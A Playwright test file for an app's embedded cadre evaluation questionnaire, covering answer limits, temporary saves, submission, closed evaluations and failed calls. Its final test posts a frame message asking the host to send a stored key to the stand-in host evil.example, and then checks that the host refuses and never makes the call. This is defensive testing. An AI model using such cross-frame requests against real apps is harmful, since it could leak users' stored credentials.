/*
 * Works through the evaluation pages, which run in an iframe inside the app's host screen:
 * answering, saving for later, submitting, being turned back, and meeting a failed call. Steps on
 * the questionnaire go through the frame locator, while the title bar, the host's notices and the
 * app's routes are checked on the page around it. Each test logs in with a different phone,
 * because a submitted questionnaire cannot be entered again and a temporary save stays with the
 * user.
 */
import type { FrameLocator, Page } from '@playwright/test'
import { demoYear } from '../server/db/seed/tasks'
import { expect, expectTop, loginWithPassword, notice, openApp, SEED_NOW, test, topPage, UNIT } from './fixtures'
import { checkedCode, choice, confirm, entry, HOST, loadToTheEnd, openEvaluation, openQuestionnaire, person } from './questionnaire'

// The seed names the evaluations after the year it ran in.
const YEAR = demoYear(SEED_NOW, UNIT)
const ONE_LEVEL = `${YEAR}年度机关干部民主测评`
const TWO_LEVEL = `${YEAR}年度科室干部德能勤绩廉测评`
const NOT_STARTED = `${YEAR}年第四季度干部民主测评`
/**
 * Differs from ONE_LEVEL in the year alone: with YEAR 2024 the two titles start with 2024 and
 * 2023, so the year is what keeps the two entries apart in the list.
 */
const ENDED = `${YEAR - 1}年度机关干部民主测评`

/** Logs in (when a phone is given) and opens the evaluation host; gives the frame that shows the pages. */
async function openEvaluationAs(page: Page, phone?: string): Promise<FrameLocator> {
  if (phone) await loginWithPassword(page, phone)
  return openEvaluation(page)
}

/** Leaves the host through its back arrow, then opens it anew from the start of the app. */
async function leaveAndReopen(page: Page): Promise<FrameLocator> {
  await topPage(page).locator('.van-nav-bar__left').click()
  // Without this wait the reopening could begin while the old host is still on top, and later
  // checks could read answers that merely still stood in its page.
  await expect(page.locator(`.app-page--top[data-route="${HOST}"]`)).toHaveCount(0)
  return openEvaluation(page)
}

test('a questionnaire answered, saved for later, restored, loaded to the end and submitted', async ({ page }) => {
  let frame = await openEvaluationAs(page, '13800000025')
  await expect(entry(frame, ONE_LEVEL).locator('img.vote_no')).toBeVisible()
  await openQuestionnaire(frame, ONE_LEVEL)
  await expect(frame.locator('.evaluating_content')).toHaveCount(10)

  // "不称职" may go to 5 % of 30 persons, rounded: 2. A third one falls back to abstention.
  await choice(person(frame, 0), '不称职').click()
  await choice(person(frame, 1), '不称职').click()
  await choice(person(frame, 2), '不称职').click()
  await expect(frame.locator('#iosDialogTitle')).toHaveText('不称职项最多选择2个，已为你选择为弃权项，请重新进行选择！')
  await frame.locator('#iosDialogYes').click()
  await expect(frame.locator('#iosDialog')).toBeHidden()
  // The limit takes back just the choice that went over it: person 2 drops to abstention, while
  // person 1 keeps the grade that filled the quota.
  expect(await checkedCode(person(frame, 2))).toBe('*')
  expect(await checkedCode(person(frame, 1))).toBe('D')
  await choice(person(frame, 3), '优秀').click()

  await frame.locator('#temporarySave').click()
  await confirm(frame, '确认临时提交吗？')
  await expect(frame.locator('.kit-popup')).toContainText('临时提交成功')

  frame = await leaveAndReopen(page)
  await openQuestionnaire(frame, ONE_LEVEL)
  // Person 4 was never touched and reads the same code as person 2, who was put back to
  // abstention. The indexes stay below 10, since a fresh opening draws ten persons first. Polling
  // allows for answers that are filled in after the persons are drawn.
  for (const [n, code] of [[0, 'D'], [1, 'D'], [2, '*'], [3, 'A'], [4, '*']] as const) {
    await expect.poll(() => checkedCode(person(frame, n))).toBe(code)
  }

  // The submit area shows only once every person is loaded.
  await loadToTheEnd(page, frame)
  const submit = frame.locator('#region_submit')
  await expect(frame.locator('.evaluating_content')).toHaveCount(30)
  await expect(frame.locator('.evaluating_number').last()).toContainText('30')
  await frame.getByPlaceholder('请输入其他意见').fill('建议加强业务培训')
  await submit.getByText('提交', { exact: true }).click()
  await confirm(frame, '优秀等次最多选择6人，现已选择1人，是否确认提交？')
  // The 27 is 30 persons less the three with a grade: 0 and 1 with 不称职, 3 with 优秀. The abstention
  // of person 2 counts as not chosen.
  await confirm(frame, /共27个尚未选中全部评价，确认提交吗？/)

  // Back on the list, which reloaded and shows the mark.
  await expect(entry(frame, ONE_LEVEL).locator('img.vote_yes')).toBeVisible()
  await entry(frame, ONE_LEVEL).click()
  await expect(frame.locator('.kit-popup')).toContainText('已参与民主考评，不可再次参与')
  // The refusal is a passing popup, so the absence of any person block is what shows that the
  // questionnaire did not open.
  await expect(frame.locator('.evaluating_content')).toHaveCount(0)
})

test('an evaluation not yet started and one that has ended send the user back to the list', async ({ page }) => {
  const frame = await openEvaluationAs(page, '13800000026')
  await entry(frame, NOT_STARTED).click()
  // A locator is looked up anew at each use, so this one also finds the second alert further down.
  const alert = frame.locator('.kit-alert')
  await expect(alert).toContainText('该测评未开始')
  await alert.getByRole('button', { name: '确定' }).click()
  await expect(entry(frame, ENDED)).toBeVisible()

  await entry(frame, ENDED).click()
  await expect(frame.locator('.kit-popup')).toContainText('该测评已结束')
  // An ended evaluation gives its message twice, in a popup and in an alert; confirming the alert
  // is what leads back to the list.
  await expect(alert).toContainText('该测评已结束')
  await alert.getByRole('button', { name: '确定' }).click()
  await expect(entry(frame, NOT_STARTED)).toBeVisible()
  await expect(frame.locator('.evaluating_content')).toHaveCount(0)
})

test('the simplified version gives one choice to every question of a person, and a temporary save keeps it', async ({ page }) => {
  let frame = await openEvaluationAs(page, '13800000027')
  await openQuestionnaire(frame, TWO_LEVEL)
  const hint = frame.locator('#examineExplain_hint')
  await expect(hint).toHaveText('注：点击此处可切换为简化版')
  await hint.click()
  await frame.locator('#iosDialog1Yes').click()
  await expect(hint).toHaveText('注：点击此处可切换为正常版')
  const first = person(frame, 0)
  await expect(first.locator('.content_simplified')).toBeVisible()
  await expect(first.locator('.content_complicated').first()).toBeHidden()
  await first.locator('.content_item_simplified label.choice').filter({ hasText: /^良好$/ }).click()
  // The simplified view hides the normal questions but keeps them in the page, so their checked
  // inputs can be counted while out of sight.
  const normal = first.locator('.content_item input:checked')
  await expect(normal).toHaveCount(5)
  // evaluateAll reads at once without waiting, so the count of five has to hold first; it also
  // keeps this loop from passing over an empty list.
  for (const code of await normal.evaluateAll((inputs) => inputs.map((input) => input.getAttribute('data-levelNumber')))) expect(code).toBe('B')

  await frame.locator('#temporarySave').click()
  await confirm(frame, '确认临时提交吗？')
  await expect(frame.locator('.kit-popup')).toContainText('临时提交成功')

  frame = await leaveAndReopen(page)
  await openQuestionnaire(frame, TWO_LEVEL)
  // The reopened questionnaire starts in the normal version again: the temporary save keeps the
  // five answers, not the switch.
  await expect(person(frame, 0).locator('.content_complicated').first()).toBeVisible()
  await expect(person(frame, 0).locator('.content_item input:checked[data-levelNumber="B"]')).toHaveCount(5)

  // A tap on a name opens the app's person screen above the host.
  await person(frame, 0).locator('.evaluating_name').click()
  await expectTop(page, 'pages/taskReport/information')
})

test('a bridge call that fails and a call to an outside address both end in a clear message', async ({ page }) => {
  await loginWithPassword(page, '13800000028')
  const requested: string[] = []
  // Listening starts before the host opens, so that even the aborted list call is recorded; a
  // request is reported when it is issued, whatever becomes of it.
  page.on('request', (request) => requested.push(request.url()))
  await page.route('**/appPollsForIndex/homePageIndex', (route) => route.abort())
  await openApp(page, `/${HOST}`)
  await expectTop(page, HOST)
  const frame = page.frameLocator(`.app-page--top[data-route="${HOST}"] iframe`)
  await expect(notice(page, '网络异常，请稍后重试')).toBeVisible()
  // The page gets the failure entry instead of waiting for ever, and offers to ask again; the
  // host's notice is the only one that says why.
  const retry = frame.getByRole('button', { name: '加载失败，点击重试' })
  await expect(retry).toBeVisible()
  await expect(frame.locator('.kit-popup')).toHaveCount(0)
  // The block must be lifted before the tap, or the second attempt would be aborted like the
  // first.
  await page.unroute('**/appPollsForIndex/homePageIndex')
  await retry.click()
  await expect(frame.locator('.app_nav_item').first()).toBeVisible()
  await expect(retry).toBeHidden()

  await frame.locator('body').evaluate(() => {
    // Posted from inside the frame to its parent; with location.origin as the target, the browser
    // delivers it only if the parent has the frame's own origin.
    parent.postMessage({ action: 'ajax', options: { url: 'https://evil.example/appLogin', storeKey: 'kvt1', type: 'POST' } }, location.origin)
  })
  await expect(notice(page, '已拒绝请求：地址不是本系统的服务器路径')).toBeVisible()
  // Looked at after the notice, when the host has already dealt with the message. The check below
  // finds a call that was made, which proves that the recording works and that an empty result
  // here means something.
  expect(requested.filter((url) => url.includes('evil.example'))).toEqual([])
  expect(requested.some((url) => url.includes('/appPollsForIndex/homePageIndex'))).toBe(true)
})
